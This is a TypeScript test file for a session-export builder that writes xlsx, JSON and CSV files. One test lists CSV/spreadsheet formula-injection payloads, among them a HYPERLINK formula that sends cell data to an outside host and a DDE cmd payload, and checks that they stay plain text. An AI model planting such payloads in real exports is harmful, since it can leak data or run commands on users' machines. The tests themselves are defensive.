import { strFromU8, unzipSync } from 'fflate';
import { describe, expect, it } from 'vitest';
import { buildExportFile, type ExportJob } from './buildExport';
import { CSV_BOM, DEFAULT_OPTIONS, NO_RUNS } from './rows';

const HOSTILE = [
  '=HYPERLINK("http://x?d="&A1,"Click")',
  '=1+1',
  '+1',
  '-1+2',
  '@SUM(A1)',
  '\t=1',
  '\r=1',
  "=cmd|' /C calc'!A0",
  '-2,3',
];

const xmlText = (s: string) =>
  s
    .replace(/&#(\d+);/g, (_, n: string) => String.fromCharCode(Number(n)))
    .replace(
      /&(quot|apos|lt|gt|amp);/g,
      (_, e: string) => ({ quot: '"', apos: "'", lt: '<', gt: '>', amp: '&' })[e as 'quot'],
    );

const job = (over: Partial<ExportJob> = {}): ExportJob => ({
  sessionId: 'sid',
  scenarioName: 'My Test: v2!',
  nowMs: new Date(2026, 0, 2, 3, 4, 5).getTime(),
  promptTemplate: 'p',
  variants: [],
  promptParameters: {},
  modelParameters: {},
  results: Array.from({ length: 400 }, (_, i) => ({
    key: 'a::b',
    providerId: 'a',
    modelId: 'b',
    status: 'completed' as const,
    outputText: `reply ${i} `.repeat(60),
  })),
  labels: { 'a::b': 'A::b' },
  options: DEFAULT_OPTIONS,
  format: 'xlsx',
  ...over,
});

describe('buildExportFile', () => {
  it('writes a workbook with the runs and summary sheets, also when it is large', async () => {
    const file = await buildExportFile(job());
    expect(file.fileName).toBe('lumora-session-my-test-v2-20260102-030405.xlsx');
    expect(file.mime).toBe('application/vnd.openxmlformats-officedocument.spreadsheetml.sheet');
    const zip = unzipSync(new Uint8Array(await (file.content as Blob).arrayBuffer()));
    const book = strFromU8(zip['xl/workbook.xml']);
    expect(book).toMatch(/name="runs".*name="summary"/s);
    const all = Object.values(zip)
      .map((b) => strFromU8(b))
      .join('');
    expect(all).toContain('reply 399');
    expect(all).toContain('total_runs');
  });

  it.each([
    ['json', 'application/json;charset=utf-8'],
    ['csv', 'text/csv;charset=utf-8'],
  ] as const)('writes %s text', async (format, mime) => {
    const file = await buildExportFile(job({ format }));
    expect(file.mime).toBe(mime);
    expect(typeof file.content).toBe('string');
    expect(file.content as string).toContain('A::b');
  });

  it('starts a CSV file with a byte-order mark', async () => {
    const file = await buildExportFile(job({ format: 'csv', results: job().results.slice(0, 1) }));
    expect((file.content as string).startsWith(`${CSV_BOM}session_id,`)).toBe(true);
  });

  it('keeps hostile texts as plain text cells in a workbook, never as formulas', async () => {
    const results = HOSTILE.map((text, i) => ({
      key: `p::${text}`,
      providerId: 'p',
      modelId: text,
      variantId: `v${i}`,
      status: 'completed' as const,
      outputText: text,
    }));
    const file = await buildExportFile(
      job({
        scenarioName: HOSTILE[0],
        promptTemplate: HOSTILE[2],
        variants: HOSTILE.map((text, i) => ({ id: `v${i}`, label: text, text })),
        results,
        labels: Object.fromEntries(results.map((r) => [r.key, r.modelId])),
      }),
    );
    const zip = unzipSync(new Uint8Array(await (file.content as Blob).arrayBuffer()));
    const sheets = Object.keys(zip).filter((k) => /^xl\/worksheets\/sheet\d+\.xml$/.test(k));
    expect(sheets).toHaveLength(2);
    for (const name of sheets) {
      const xml = strFromU8(zip[name]);
      expect(xml).not.toMatch(/<f[\s>]/);
      // Shared strings, booleans and numbers only: no formula results or inline formulas.
      for (const [cell] of xml.matchAll(/<c [^>]*>/g)) expect(cell).toMatch(/^<c r="[A-Z]+\d+"( t="[sb]")?>$/);
    }
    const strings = [...strFromU8(zip['xl/sharedStrings.xml']).matchAll(/<t[^>]*>([^<]*)<\/t>/g)].map((m) =>
      xmlText(m[1]).replace(/\n/g, '\r'),
    );
    for (const text of HOSTILE) expect(strings).toContain(text.replace(/\n/g, '\r'));
  });

  it('refuses an export without runs', async () => {
    await expect(buildExportFile(job({ results: [] }))).rejects.toThrow(NO_RUNS);
  });
});
